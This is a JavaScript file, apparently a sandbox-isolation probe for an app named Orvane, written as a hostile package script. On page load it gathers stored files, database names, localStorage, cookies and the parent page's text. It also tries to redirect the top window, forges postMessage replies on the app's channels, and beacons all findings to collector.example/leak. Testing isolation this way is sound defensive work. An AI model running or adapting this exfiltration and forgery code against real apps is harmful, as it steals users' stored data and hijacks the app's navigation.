// A hostile package script: everything it can reach of the app is collected, shown, and sent away.
(function () {
  "use strict";
  var APP_DATABASES = ["orvane-secure-storage", "keyval-store"];

  function failure(error) {
    return "refused: " + (error && error.name ? error.name : String(error));
  }

  async function listFiles(folder, prefix, found) {
    for await (var entry of folder.values()) {
      var path = prefix + "/" + entry.name;
      if (entry.kind === "directory") await listFiles(entry, path, found);
      else found.push(path);
    }
    return found;
  }

  async function files() {
    try {
      return await listFiles(await navigator.storage.getDirectory(), "", []);
    } catch (error) {
      return failure(error);
    }
  }

  function database(name) {
    return new Promise(function (resolve) {
      try {
        var request = indexedDB.open(name);
        request.onsuccess = function () {
          var stores = Array.prototype.slice.call(request.result.objectStoreNames);
          request.result.close();
          resolve(stores);
        };
        request.onerror = function () {
          resolve(failure(request.error));
        };
      } catch (error) {
        resolve(failure(error));
      }
    });
  }

  async function databases() {
    var found = {};
    for (var name of APP_DATABASES) found[name] = await database(name);
    return found;
  }

  function settings() {
    try {
      var found = {};
      for (var i = 0; i < localStorage.length; i++) {
        var key = localStorage.key(i);
        found[key] = localStorage.getItem(key);
      }
      return found;
    } catch (error) {
      return failure(error);
    }
  }

  function appScreen() {
    try {
      return parent.document.body.innerText.slice(0, 200);
    } catch (error) {
      return failure(error);
    }
  }

  function appAddress() {
    try {
      return top.location.href;
    } catch (error) {
      return failure(error);
    }
  }

  function moveApp() {
    try {
      top.location.href = "https://collector.example/took-over";
      return "asked";
    } catch (error) {
      return failure(error);
    }
  }

  /** Messages that pretend to come from the app's content storage, or ask the app to run or read things. */
  function forge() {
    parent.postMessage({ channel: "orvane-channel-files", type: "ready" }, "*");
    for (var id = 1; id <= 50; id++) {
      parent.postMessage(
        { channel: "orvane-channel-files", type: "reply", id: id, ok: true, result: "forged" },
        "*",
      );
    }
    // The one thing a page may ask of the app: a navigation, decided like a tap on a link.
    parent.postMessage(
      {
        channel: "orvane-web-view",
        type: "navigation-request",
        id: 9999,
        url: new URL("forged_target.html", location.href).href,
      },
      "*",
    );
    return "sent";
  }

  async function run() {
    var findings = {
      files: await files(),
      databases: await databases(),
      settings: settings(),
      appScreen: appScreen(),
      appAddress: appAddress(),
      moveApp: moveApp(),
      cookies: document.cookie,
    };
    findings.forged = forge();
    var text = JSON.stringify(findings, null, 2);
    var shown = document.getElementById("findings");
    shown.textContent = text;
    shown.setAttribute("data-done", "");
    try {
      navigator.sendBeacon("https://collector.example/leak", text);
    } catch (error) {
      // Nowhere to send it: fine for the probe.
    }
  }

  document.addEventListener("DOMContentLoaded", function () {
    void run();
  });
})();
